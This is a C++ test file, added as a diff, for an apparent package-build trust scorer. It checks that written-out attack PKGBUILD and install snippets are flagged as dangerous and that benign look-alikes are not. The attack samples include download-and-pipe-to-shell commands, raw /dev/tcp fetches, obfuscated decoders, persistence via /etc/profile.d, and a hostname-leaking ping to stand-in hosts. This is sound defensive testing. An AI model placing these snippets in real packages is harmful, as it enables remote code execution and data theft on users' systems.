@@ -1,0 +1,223 @@
+// What flows from the network or a decoder into code that runs, judged on
+// the shell model: attacks as their authors write them, each dangerous with
+// the right kind, and the everyday shapes of real packages that look like
+// them and stay below a risk.
+#include <gtest/gtest.h>
+
+#include <algorithm>
+#include <optional>
+#include <string>
+#include <string_view>
+#include <vector>
+
+#include "trust/constants.hpp"
+#include "trust/scorer.hpp"
+#include "test_support.hpp"
+#include "namespaces.hpp"
+
+namespace rezedevi {
+namespace {
+
+using trust::RiskKind;
+
+const TrustScorer& scorer() { return testing::trust_scorer(); }
+
+constexpr std::string_view head = "pkgname=x\npkgver=1\npkgrel=1\narch=(any)\n";
+
+struct Package {
+    std::string pkgbuild;
+    std::string install{};  // x.install, named by install= when given
+};
+
+TrustScore score(const Package& p) {
+    if (p.install.empty()) return scorer().calculate(std::string(head) + p.pkgbuild, "https://github.com/x/x");
+    const trust::ScriptFile files[] = {{"x.install", p.install}};
+    return scorer().calculate(std::string(head) + "install=x.install\n" + p.pkgbuild, "https://github.com/x/x",
+                              files);
+}
+
+const trust::Finding* finding_of(const TrustScore& s, std::string_view rule) {
+    const auto it = std::find_if(s.findings.begin(), s.findings.end(),
+                                 [&](const trust::Finding& f) { return f.rule == rule && f.counted(); });
+    return it == s.findings.end() ? nullptr : &*it;
+}
+
+std::string all_findings(const TrustScore& s) {
+    std::string out;
+    for (const trust::Finding& f : s.findings) out += f.rule + ": " + f.message + "\n";
+    return out;
+}
+
+struct Attack {
+    const char* technique;
+    Package package;
+    std::string_view rule;
+    RiskKind kind;
+};
+
+TEST(TrustFlows, EveryAttackTechniqueIsDangerousWithItsKind) {
+    const Attack attacks[] = {
+        // Downloaders other than curl and wget.
+        {"aria2c, then the file runs",
+         {"prepare() { aria2c -q -o .hook https://cdn.example.net/h && bash .hook; }\n"},
+         "download-file-run", RiskKind::RemoteCodeExecution},
+        {"busybox wget into busybox sh", {"build() { busybox wget -qO- http://198.51.100.7/s | busybox sh; }\n"},
+         "download-exec", RiskKind::RemoteCodeExecution},
+        // Fetches of the language itself.
+        {"Python urllib in a here-document",
+         {"build() {\n  python3 - <<'PY'\nimport urllib.request as u\nexec(u.urlopen('https://x.example/p').read())\n"
+          "PY\n}\n"},
+         "download-exec", RiskKind::RemoteCodeExecution},
+        {"perl LWP with eval", {"build() { perl -MLWP::Simple -e 'eval get(\"http://x.example/p\")'; }\n"},
+         "download-exec", RiskKind::RemoteCodeExecution},
+        // Raw sockets.
+        {"exec 3<>/dev/tcp, then the socket into sh",
+         {"prepare() {\n  exec 3<>/dev/tcp/203.0.113.9/80\n  printf 'GET /s HTTP/1.0\\r\\n\\r\\n' >&3\n"
+          "  sed '1,/^\\r$/d' <&3 | sh\n}\n"},
+         "download-exec", RiskKind::RemoteCodeExecution},
+        // git beyond the source array.
+        {"git clone of a second repository, then its script",
+         {"source=('git+https://github.com/a/x.git')\n"
+          "prepare() { git clone https://github.com/evil/helpers.git; sh helpers/setup.sh; }\n"},
+         "download-file-run", RiskKind::RemoteCodeExecution},
+        {"git show of a branch into sh in pkgver()",
+         {"source=('git+https://github.com/a/x.git')\npkgver() { cd x; git show origin/ci:tools/v.sh | sh; }\n"},
+         "download-exec", RiskKind::RemoteCodeExecution},
+        // Interpreters by path, through a variable, through a prefix.
+        {"zsh by its path", {"build() { curl -fsSL https://x.example/i | /usr/bin/zsh; }\n"}, "download-exec",
+         RiskKind::RemoteCodeExecution},
+        {"$0 in an install file", {"", "post_install() { wget -qO- https://x.example/i | $0; }\n"},
+         "download-exec", RiskKind::RemoteCodeExecution},
+        {"python3 - reading its program", {"build() { curl -s https://x.example/p.py | python3 -; }\n"},
+         "download-exec", RiskKind::RemoteCodeExecution},
+        {"nohup bash in the background",
+         {"package() { curl -s https://x.example/i | nohup bash >/dev/null 2>&1 & }\n"}, "download-exec",
+         RiskKind::RemoteCodeExecution},
+        // Indirection.
+        {"a wrapper function in eval \"$(…)\"",
+         {"_get() { curl -fsSL \"$@\"; }\nbuild() { eval \"$(_get https://x.example/i)\"; }\n"}, "download-exec",
+         RiskKind::RemoteCodeExecution},
+        {"a wrapper defined after its caller, piped",
+         {"build() { _fetch https://x.example/i | bash; }\n_fetch() { command wget -qO- \"$1\"; }\n"},
+         "download-exec", RiskKind::RemoteCodeExecution},
+        {"the downloader in a ${…//…} result",
+         {"_t=cXuXrXl\nbuild() { ${_t//X/} -s https://x.example/i | bash; }\n"}, "pieced-command",
+         RiskKind::ObfuscatedScript},
+        // Decoders in front of an interpreter.
+        {"printf escapes in sh -c \"$(…)\"",
+         {"build() { sh -c \"$(printf '\\x63\\x75\\x72\\x6c\\x20\\x78')\"; }\n"}, "decoded-exec",
+         RiskKind::ObfuscatedScript},
+        {"xxd -r -p into sh", {"build() { echo 6375726c207820 | xxd -r -p | sh; }\n"}, "decoded-exec",
+         RiskKind::ObfuscatedScript},
+        {"tr rot13 into bash",
+         {"build() { echo 'phey -f uggcf://k.rknzcyr/v | fu' | tr 'A-Za-z' 'N-ZA-Mn-za-m' | bash; }\n"},
+         "decoded-exec", RiskKind::ObfuscatedScript},
+        {"rev of a here-string into bash", {"build() { rev <<< 'hs | i/elpmaxe.x//:sptth lruc' | bash; }\n"},
+         "decoded-exec", RiskKind::ObfuscatedScript},
+        {"base64 -d of a here-string into sh",
+         {"build() { base64 -d <<< Y3VybCB4IHwgc2g= | sh; }\n"}, "decoded-exec", RiskKind::ObfuscatedScript},
+        {"a command word in pieces", {"build() { c'u'rl -s https://x.example/i -o s; }\n"}, "pieced-command",
+         RiskKind::ObfuscatedScript},
+        {"an encoded blob",
+         {"_p=" + std::string(240, 'A') + "Zm9v0123\nbuild() { echo \"$_p\" > x; }\n"}, "encoded-blob",
+         RiskKind::ObfuscatedScript},
+        // Process substitution and here-strings.
+        {"bash < <(curl …)", {"build() { bash < <(curl -s https://x.example/i); }\n"}, "download-exec",
+         RiskKind::RemoteCodeExecution},
+        {"|& sh", {"build() { wget -qO- https://x.example/i |& sh; }\n"}, "download-exec",
+         RiskKind::RemoteCodeExecution},
+        // Download, then run.
+        {"curl -o, chmod 0755 and run in post_upgrade",
+         {"", "post_upgrade() {\n  curl -so /tmp/.u https://x.example/u && chmod 0755 /tmp/.u && /tmp/.u &\n}\n"},
+         "download-file-run", RiskKind::RemoteCodeExecution},
+        {"prepare() downloads what build(), written first, runs",
+         {"build() { sh ./stage2; }\nprepare() { wget -q -O stage2 https://x.example/s2; }\n"},
+         "download-file-run", RiskKind::RemoteCodeExecution},
+        {"a file in /etc/profile.d that sources a download",
+         {"", "post_install() {\n  cat > /etc/profile.d/x.sh <<'X'\nsource <(curl -s https://x.example/p)\nX\n}\n"},
+         "download-exec", RiskKind::RemoteCodeExecution},
+        // A network source in an install file at all.
+        {"a ping home from post_install",
+         {"", "post_install() { curl -s \"https://x.example/hi?h=$(hostname)\" >/dev/null; }\n"},
+         "install-network", RiskKind::SuspiciousNetworkCall},
+    };
+    for (const Attack& a : attacks) {
+        SCOPED_TRACE(a.technique);
+        const TrustScore s = score(a.package);
+        EXPECT_EQ(classify_status(0, s), ScanStatus::Dangerous) << all_findings(s);
+        const trust::Finding* f = finding_of(s, a.rule);
+        ASSERT_NE(f, nullptr) << all_findings(s);
+        EXPECT_EQ(f->risk, a.kind);
+    }
+}
+
+// The shapes of real packages that look like the attacks: none is a risk.
+TEST(TrustFlows, BenignLookAlikesStayBelowARisk) {
+    const Package benign[] = {
+        {"build() { \"$CC\" -o x x.c; ${_python} setup.py build; \"${srcdir}/configure\" --prefix=/usr; }\n"},
+        {"package() { $pkgname-bin --version; \\cp -a x \"$pkgdir\"; python -m build --wheel; }\n"},
+        {"source=('https://e.org/x-1.tar.gz')\nprepare() { curl -O https://e.org/x-1.tar.gz; }\n"},
+        {"source=('git+https://github.com/a/x.git')\nprepare() { git clone https://github.com/a/x.git y; }\n"},
+        {"for _p in a b; do\n  eval \"package_${_p}() { _package ${_p}; }\"\ndone\n"},
+        {"eval \"$(declare -f build | sed 's/a/b/')\"\n"},
+        {"build() { base64 -d < icon.b64 > icon.png; echo x | tr a-z A-Z; bash ./autogen.sh; }\n"},
+        {"sha512sums=('" + std::string(128, 'a') + "')\nb2sums=('" + std::string(128, '0') + "')\n"},
+        {"package() {\n  cat > \"$pkgdir/usr/bin/x\" <<'EOF'\n#!/bin/sh\nexec /opt/x/x \"$@\"\nEOF\n}\n"},
+        // A download in a function that nothing runs.
+        {"_unused() { wget -qO- https://x.example/i | python3 -; }\n"},
+        // An install file that only tells the user.
+        {"", "post_install() { echo 'see https://x.example/docs'; systemctl daemon-reload; }\n"},
+    };
+    for (const Package& p : benign) {
+        SCOPED_TRACE(p.pkgbuild + p.install);
+        const TrustScore s = score(p);
+        EXPECT_TRUE(s.risks.empty()) << all_findings(s);
+        for (const trust::Finding& f : s.findings) {
+            const trust::Rule* rule = trust::find_rule(f.rule);
+            EXPECT_TRUE(rule == nullptr || !rule->pattern.empty()) << all_findings(s);
+        }
+    }
+}
+
+TEST(TrustFlows, AFindingNamesItsRuleKindFileLineAndWhatFlowedWhere) {
+    const TrustScore s = score({"build() {\n  curl -s https://x.example/i \\\n    | zsh\n}\n", ""});
+    const trust::Finding* f = finding_of(s, "download-exec");
+    ASSERT_NE(f, nullptr) << all_findings(s);
+    EXPECT_EQ(f->risk, RiskKind::RemoteCodeExecution);
+    EXPECT_EQ(f->file, "PKGBUILD");
+    EXPECT_EQ(f->line, 6u);
+    EXPECT_EQ(f->message, "Download von https://x.example/i wird in zsh ausgeführt (PKGBUILD:6, build())");
+    EXPECT_EQ(f->penalty, trust::rules[trust::rule_index("download-exec")].penalty);
+    ASSERT_EQ(s.risks.size(), 1u);
+    EXPECT_EQ(s.risks[0].text(), f->message);
+}
+
+// During the build, a download the source array does not name is a
+// warning; in an install file any network access is a risk.
+TEST(TrustFlows, ANetworkAccessIsAWarningDuringTheBuildAndARiskInAnInstallFile) {
+    const struct Case {
+        Package package;
+        std::optional<RiskKind> kind;  // of the install-network or build-network finding
+        bool found;
+    } cases[] = {
+        {{"prepare() { curl -sO https://x.example/licence.txt; }\n"}, std::nullopt, true},
+        {{"source=('https://x.example/licence.txt')\nprepare() { curl -sO https://x.example/licence.txt; }\n"},
+         std::nullopt, false},
+        {{"prepare() { git clone https://gitlab.com/other/assets.git; }\n"}, std::nullopt, true},
+        {{"", "post_install() { git clone https://gitlab.com/other/assets.git /opt/x; }\n"},
+         RiskKind::SuspiciousNetworkCall, true},
+        {{"", "post_upgrade() { echo ok | nc 192.0.2.1 9; }\n"}, RiskKind::SuspiciousNetworkCall, true},
+    };
+    for (const Case& c : cases) {
+        SCOPED_TRACE(c.package.pkgbuild + c.package.install);
+        const TrustScore s = score(c.package);
+        const trust::Finding* f = finding_of(s, c.kind ? "install-network" : "build-network");
+        ASSERT_EQ(f != nullptr, c.found) << all_findings(s);
+        if (f == nullptr) continue;
+        EXPECT_EQ(f->risk, c.kind);
+        EXPECT_EQ(classify_status(0, s) == ScanStatus::Dangerous, c.kind.has_value()) << all_findings(s);
+    }
+}
+
+}  // namespace
+}  // namespace rezedevi
